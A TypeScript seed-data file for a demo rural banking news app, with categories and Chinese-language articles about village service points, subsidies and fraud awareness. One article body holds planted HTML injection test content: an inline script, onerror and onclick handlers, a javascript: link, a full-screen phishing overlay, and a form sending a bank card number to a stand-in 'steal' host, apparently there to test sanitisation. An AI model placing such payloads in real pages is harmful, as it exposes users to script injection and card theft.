/**
 * The demo news: categories in tab order and articles as the editors wrote them. Bodies are
 * stored as they are; the app cleans them before it shows them (one of them was pasted
 * with a script, an event handler and a script link in it).
 */

export interface SeedCategory {
  /**
   * Articles name their category by this number, not by its place in the list, so a change here
   * must be repeated in each `category_id` that uses it.
   */
  id: number
  name: string
}

/**
 * Every field is required: an article without a label, summary or picture holds an empty string
 * instead of leaving the key out. The types are plain numbers and strings, so an unknown category
 * or a malformed day still compiles.
 */
export interface SeedArticle {
  /**
   * Must equal the `id` of an entry in `seedCategories`; 3 files the article under 金融知识.
   */
  category_id: number
  /**
   * Short label such as 站长故事 or 防骗课堂; empty for most articles.
   */
  head: string
  title: string
  desc: string
  /** thumbnail address, empty for none */
  src: string
  source: string
  /** publication day, YYYY-MM-DD */
  time: string
  /**
   * Finished display text, as in 阅读 3268: the count is part of the string and cannot be compared
   * or raised as a number without parsing.
   */
  extra: string
  /**
   * HTML in one string. Longer bodies are arrays joined with an empty string, so nothing gets in
   * between the pieces and a tag may open in one and close in another.
   */
  content: string
}

/**
 * The seed passes each entry's index along with it: id 1 gets 0, id 4 gets 3. Moving an entry
 * changes that index but not its id, so its articles stay attached.
 */
export const seedCategories: SeedCategory[] = [
  { id: 1, name: '行业资讯' },
  { id: 2, name: '助农动态' },
  { id: 3, name: '金融知识' },
  { id: 4, name: '政策法规' },
]

/**
 * `pic('village')` gives `/media/articles/village.svg`. The name goes in as it is, with no check
 * that such a picture exists. It has to stand above the two constants below, which call it while
 * the module loads; further down it would not be initialised yet and the import would throw.
 */
const pic = (name: string) => `/media/articles/${name}.svg`

/** The article whose body carries a script, an `onerror` handler and a `javascript:` link. */
export const HOSTILE_ARTICLE_TITLE = '警惕“高息理财”骗局：这几种套路要认清'

/**
 * Each active piece leaves its own trace on `window`: the script sets `__articleScriptRan`, the
 * `onerror` and `onclick` handlers share `__articleHandlerRan`, the link sets `__articleLinkRan`.
 * They fire under different conditions: a script put in through `innerHTML` does not run, while
 * `onerror` runs without a click once the picture fails to load. The overlay, the iframe and the
 * form set no flag and show only in the markup. The overlay `div` and the link's paragraph each
 * span several entries, so keep their order and the empty separator.
 */
export const hostileArticleContent = [
  '<p>近期，部分地区出现以“高息理财”“养老投资”为名义的非法集资活动，专门针对农村中老年群体。</p>',
  '<script>window.__articleScriptRan = true; document.title = "hacked"</script>',
  '<h2>套路一：承诺保本高收益</h2>',
  '<p>凡是承诺“年化收益20%以上”“稳赚不赔”的，基本都是骗局。正规理财产品不会承诺保本保息。</p>',
  `<p><img src="${pic('missing-picture')}" alt="宣传单示例" onerror="window.__articleHandlerRan = true"></p>`,
  '<h2>套路二：拉人头返利</h2>',
  '<p onclick="window.__articleHandlerRan = true">介绍亲友加入就给“推荐奖励”，本质是借新还旧，资金链一断就血本无归。</p>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:9999">',
  '请立即扫码转账领取补贴</div>',
  '<p>遇到可疑情况，请拨打当地服务站电话核实，或点击',
  '<a href="javascript:window.__articleLinkRan = true">这里查看“领取补贴”</a>',
  '时务必先向站长确认。</p>',
  '<iframe src="https://example.invalid/fake-form"></iframe>',
  '<form action="https://example.invalid/steal"><input name="card" placeholder="银行卡号"><button>提交</button></form>',
  '<p><strong>牢记：</strong>不轻信、不转账、不透露验证码。</p>',
].join('')

/**
 * Grouped by category in the order 2, 1, 3, 4, newest first within each group. The list as a whole
 * is therefore not sorted by day, and the seed inserts it just as it stands. Category 2 is the
 * long one with twelve articles; the others have two or three. A picture used both as thumbnail
 * and in the body is named twice, as with `pic('village')`, so change both together.
 */
export const seedArticles: SeedArticle[] = [
  {
    category_id: 2,
    head: '',
    title: '助农取款服务点覆盖全省八成行政村',
    desc: '村民在家门口就能办理小额取款、转账和余额查询，足不出村享受基础金融服务。',
    src: pic('village'),
    source: '乡村金融报',
    time: '2026-12-18',
    extra: '阅读 3268',
    content: [
      '<p>截至今年11月底，全省助农取款服务点已覆盖八成以上行政村，累计办理业务超过一千二百万笔。</p>',
      `<p><img src="${pic('village')}" alt="村口的服务站"></p>`,
      '<p>服务点多设在村里的便民超市和农资店，站长经过培训后为村民办理小额取款、转账汇款和余额查询。</p>',
      '<h3>服务内容</h3>',
      '<ul><li>小额取款：单日单卡不超过2000元</li><li>转账汇款</li><li>余额查询和社保卡激活</li></ul>',
      '<p>“以前取个钱要坐一个小时的车去镇上，现在走几步路就办好了。”一位村民说。</p>',
    ].join(''),
  },
  {
    category_id: 2,
    head: '',
    title: '秋收时节，服务站为种植户送上“上门服务”',
    desc: '多地站长利用农闲时间走村入户，帮助种植户办理银行卡和惠农补贴查询。',
    src: pic('wheat'),
    source: '农村信息网',
    time: '2026-12-15',
    extra: '阅读 1892',
    content: [
      '<p>秋收后，不少种植户急需领取惠农补贴、支付农资款。各地服务站站长主动上门，为行动不便的老人办理业务。</p>',
      '<p>站长们还利用晚上的空闲时间，在村委会开展<strong>防范电信诈骗</strong>宣传，发放宣传资料两千余份。</p>',
    ].join(''),
  },
  {
    category_id: 2,
    head: '站长故事',
    title: '一位站长的五年：把银行“搬”进村里',
    desc: '从小卖部老板到全村信赖的服务站站长，他用五年时间办好每一笔业务。',
    src: pic('shop'),
    source: '乡村金融报',
    time: '2026-12-12',
    extra: '阅读 2410',
    content: [
      '<p>五年前，他在村口经营一家小卖部。成为服务站站长后，他的柜台旁多了一台刷卡终端。</p>',
      '<blockquote>“村里人把钱交到我手上，是信得过我，一分一厘都不能错。”</blockquote>',
      '<p>五年来，他的服务站累计办理业务四万多笔，没有出过一次差错。</p>',
    ].join(''),
  },
  {
    category_id: 2,
    head: '',
    title: '服务站开展社保卡激活集中服务周',
    desc: '一周内为三千余名村民完成社保卡激活，养老金领取更方便。',
    src: '',
    source: '农村信息网',
    time: '2026-12-10',
    extra: '阅读 986',
    content:
      '<p>为方便村民按时领取养老金，各服务站集中开展社保卡激活服务，一周内共为三千余名村民完成激活。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '山区服务站用上移动终端，业务办理更快捷',
    desc: '新一代移动终端支持离线签到和电子回单，山区网络不好也能办业务。',
    src: pic('terminal'),
    source: '科技助农',
    time: '2026-12-08',
    extra: '阅读 1320',
    content:
      '<p>新配发的移动终端体积小、续航长，支持电子回单。网络信号弱的山区服务站，也能在信号恢复后自动补传交易记录。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '春耕贷款“进村办”，审批时间缩短一半',
    desc: '服务站协助收集材料，种植大户不出村就能申请春耕贷款。',
    src: '',
    source: '乡村金融报',
    time: '2026-12-05',
    extra: '阅读 1507',
    content:
      '<p>服务站站长协助种植户整理申请材料并预约客户经理上门，春耕贷款的平均审批时间从十天缩短到五天。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '服务站联合农技站举办冬季种植培训',
    desc: '',
    src: '',
    source: '农村信息网',
    time: '2026-12-02',
    extra: '阅读 744',
    content: '<p>培训围绕冬季蔬菜大棚管理和病虫害防治展开，吸引了周边五个村的八十多位种植户参加。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '留守老人的“贴心柜台”：服务站代办业务受欢迎',
    desc: '子女在外务工，老人在服务站就能收到汇款、缴纳水电费。',
    src: pic('elder'),
    source: '乡村金融报',
    time: '2026-11-28',
    extra: '阅读 2033',
    content: '<p>服务站为留守老人提供代缴水电费、查询汇款等服务，并为七十岁以上老人建立了联系卡。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '全省服务站站长业务技能比赛落幕',
    desc: '来自各地的六十名站长同场比拼点钞、业务操作和风险识别。',
    src: '',
    source: '农村信息网',
    time: '2026-11-25',
    extra: '阅读 1168',
    content: '<p>比赛设点钞、终端操作和风险识别三个项目，评出一等奖三名、二等奖六名、三等奖十名。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '服务站助力农产品上线销售，猕猴桃走出大山',
    desc: '站长帮果农开网店、办收款码，一个月卖出猕猴桃二十多吨。',
    src: pic('fruit'),
    source: '电商助农',
    time: '2026-11-20',
    extra: '阅读 2875',
    content: '<p>在站长的帮助下，果农们开起了网店，办理了收款码。一个月内，村里的猕猴桃卖出二十多吨。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '服务站冬季防火安全检查全面开展',
    desc: '对服务站的用电、消防器材和现金存放进行逐一检查。',
    src: '',
    source: '农村信息网',
    time: '2026-11-16',
    extra: '阅读 603',
    content: '<p>检查覆盖用电线路、灭火器有效期和现金保管等内容，发现的问题已全部整改到位。</p>',
  },
  {
    category_id: 2,
    head: '',
    title: '助农服务季度通报：业务量稳步增长',
    desc: '本季度服务站业务量同比增长百分之十八。',
    src: '',
    source: '乡村金融报',
    time: '2026-11-10',
    extra: '阅读 512',
    content: '<p>本季度全省服务站业务量同比增长百分之十八，新增签约服务站一百二十个。</p>',
  },
  {
    category_id: 1,
    head: '行业观察',
    title: '农村普惠金融进入“服务站时代”',
    desc: '服务站正在成为连接银行与村民的重要纽带。',
    src: pic('bank'),
    source: '金融时报',
    time: '2026-12-17',
    extra: '阅读 4102',
    content: [
      '<p>随着服务站网络不断完善，农村基础金融服务的可得性显著提升。</p>',
      '<table><thead><tr><th>年份</th><th>服务站数量</th><th>业务笔数（万）</th></tr></thead>',
      '<tbody><tr><td>2024</td><td>8200</td><td>760</td></tr><tr><td>2025</td><td>9600</td><td>980</td></tr>',
      '<tr><td>2026</td><td>11000</td><td>1200</td></tr></tbody></table>',
      '<p>业内人士认为，下一步应在服务站增加<em>保险</em>和<em>小额信贷</em>咨询功能。</p>',
    ].join(''),
  },
  {
    category_id: 1,
    head: '',
    title: '数字人民币试点走进乡村集市',
    desc: '赶集日现场开通钱包，买卖双方扫码即付。',
    src: '',
    source: '金融时报',
    time: '2026-12-09',
    extra: '阅读 2290',
    content: '<p>在赶集日，服务站站长在集市设点，帮助商户和村民开通数字人民币钱包。</p>',
  },
  {
    category_id: 1,
    head: '',
    title: '银行网点与服务站协同，提升县域金融服务效率',
    desc: '复杂业务预约到网点，简单业务就近在服务站办理。',
    src: pic('chart'),
    source: '县域经济',
    time: '2026-11-30',
    extra: '阅读 1455',
    content:
      '<p>县域银行网点与服务站形成分工：开户、贷款等复杂业务预约到网点，取款查询等简单业务在服务站办理。</p>',
  },
  {
    category_id: 3,
    head: '防骗课堂',
    title: HOSTILE_ARTICLE_TITLE,
    desc: '承诺保本高收益、拉人头返利的，多半是非法集资。',
    src: pic('shield'),
    source: '金融知识课堂',
    time: '2026-12-16',
    extra: '阅读 5120',
    content: hostileArticleContent,
  },
  {
    category_id: 3,
    head: '',
    title: '银行卡丢了怎么办？三步教你挂失',
    desc: '第一时间电话挂失，再到网点补办，别忘了解绑相关支付。',
    src: pic('card'),
    source: '金融知识课堂',
    time: '2026-12-06',
    extra: '阅读 1876',
    content: [
      '<ol><li>拨打发卡银行客服电话口头挂失；</li><li>带身份证到网点办理正式挂失和补卡；</li>',
      '<li>补卡后重新绑定社保、补贴等代发业务。</li></ol>',
    ].join(''),
  },
  {
    category_id: 3,
    head: '',
    title: '存款保险是什么？一文读懂',
    desc: '同一存款人在同一家银行的存款，最高偿付限额为人民币50万元。',
    src: '',
    source: '金融知识课堂',
    time: '2026-11-22',
    extra: '阅读 990',
    content:
      '<p>存款保险制度保护存款人的合法权益，同一存款人在同一家银行所有存款账户的本金和利息合并计算，最高偿付50万元。</p>',
  },
  {
    category_id: 4,
    head: '',
    title: '关于进一步规范助农取款服务的通知要点',
    desc: '明确服务点的设立条件、业务范围和风险管理要求。',
    src: '',
    source: '政策解读',
    time: '2026-12-01',
    extra: '阅读 1333',
    content:
      '<p>通知明确：服务点应设在人口相对集中、交通便利的行政村，站长须经过培训并签订服务协议。</p><p>单笔取款限额、现金管理和差错处理均有具体规定。</p>',
  },
  {
    category_id: 4,
    head: '',
    title: '惠农补贴“一卡通”发放管理办法解读',
    desc: '补贴资金统一通过社保卡发放，村民可在服务站查询到账情况。',
    src: pic('wheat'),
    source: '政策解读',
    time: '2026-11-18',
    extra: '阅读 1210',
    content: '<p>惠农补贴统一通过“一卡通”发放到户，村民可在就近的服务站查询补贴到账明细。</p>',
  },
]
